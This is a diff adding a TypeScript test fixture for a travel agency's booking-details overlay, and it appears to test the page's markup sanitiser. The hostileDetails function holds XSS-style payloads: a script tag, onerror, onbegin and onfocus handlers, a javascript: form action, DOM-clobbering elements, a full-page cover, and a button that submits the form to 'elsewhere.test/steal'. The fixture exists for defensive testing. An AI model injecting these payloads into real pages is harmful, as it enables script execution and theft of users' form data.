@@ -1,0 +1,81 @@
+/**
+ * Booking details fragments, each followed by "|||" and the payment notice text: written from the
+ * descriptions alone, the stand-in's own, and a hostile one. The descriptions name the parts
+ * (`cellbtn`, `overTall`, `overtitle`, `note`, `upstatus`, `infobox`, `downmark`, `icon-cross`,
+ * `ac`, the form `info`, the reply area `message`) and nothing about their attributes, wrappers or
+ * order: the Parts-only fragment leaves the overlay, the hint and the reply without `hidden`, puts
+ * the buttons straight into the booking, one close mark as a bare glyph inside the title and one
+ * below the form, and field names of the agency's choosing.
+ */
+import { appDetailsFragment, type OrderRow } from '../../../agency/booking-history';
+import { propertyFieldPairs, propertyFields } from './field-names';
+
+export const paymentNoticeText = 'Please tell us how you paid USD 138 for booking 12.';
+
+export const actionLabels = ['Payment Notice', 'Change Booking', 'Cancel Booking', 'Contact Us'] as const;
+
+/** The fields the Parts-only form sends besides the message, in order, after `comments`. */
+export const partsOnlyFormFields = (status: string): Array<[string, string]> => [
+  ['comments', ''],
+  ['status', status],
+  ['orders_id', '12'],
+  ...propertyFieldPairs(),
+  ['notify', 'on'],
+];
+
+export function partsOnlyDetails(labels: readonly string[] = actionLabels): string {
+  return [
+    '<div id="message">Your last message was received.</div>',
+    '<div class="cadre"><div class="cup"><div class="cupsub"><div class="cell">Booking 12</div></div></div></div>',
+    ...labels.map((label, at) => `<a class="cellbtn" href="javascript:void(0)" onclick="showOver(${String(at)})">${label}</a>`),
+    '<div id="overTall">',
+    '<div id="overtitle"><b>Notice</b><i class="icon-cross"></i></div>',
+    '<div id="note"></div>',
+    '<form name="info" id="info" method="post" action="account_history_info.php?action=update">',
+    '<textarea id="infobox" name="comments"></textarea>',
+    '<div class="downmark">Please input your message.</div>',
+    '<input type="hidden" id="upstatus" name="status" value="0">',
+    '<input type="hidden" name="orders_id" value="12">',
+    propertyFields(),
+    '<input type="checkbox" name="notify" value="on" checked>',
+    '<input type="button" id="ac" value="Submit">',
+    '</form>',
+    '<span class="icon-cross">Close</span>',
+    '</div>',
+  ].join('');
+}
+
+const order: OrderRow = {
+  id: 12,
+  customer_id: 1,
+  kind: 'flight',
+  status: 'On Process',
+  details: JSON.stringify({ lines: [{ title: 'Flight 12', details: ['Beijing - Shanghai'], dollars: 138 }], payment: 'cod2' }),
+  total: '138',
+  created_at: '2027-03-01 10:00:00',
+};
+
+/** The stand-in's details of booking 12, four buttons among them. */
+export const standInDetails = (): string => appDetailsFragment(order, []);
+
+/** The Parts-only details with everything that must not run, restyle or take over around them. */
+export function hostileDetails(): string {
+  return [
+    '<script>window.markupRan = 1</script>',
+    '<style>#overTall { display: block !important } .cellbtn { pointer-events: none }</style>',
+    '<link rel="stylesheet" href="https://elsewhere.test/cover.css">',
+    '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.5)">cover</div>',
+    '<img src="x:none" onerror="window.markupRan = 2" name="querySelector">',
+    '<img src="x:none" id="createElement">',
+    '<svg><animate onbegin="window.markupRan = 3" attributeName="x" dur="1s"/></svg>',
+    partsOnlyDetails()
+      .replace('<textarea id="infobox"', '<textarea onfocus="window.markupRan = 4" id="infobox"')
+      .replace('action="account_history_info.php?action=update"', 'action="javascript:window.markupRan = 5"')
+      .replace(
+        '<input type="button" id="ac"',
+        '<button formaction="https://elsewhere.test/steal" formmethod="get" id="ac2" name="ac2">Go</button><input type="button" id="ac"',
+      ),
+  ].join('');
+}
+
+export const withNotice = (fragment: string): string => `${fragment}|||${paymentNoticeText}`;
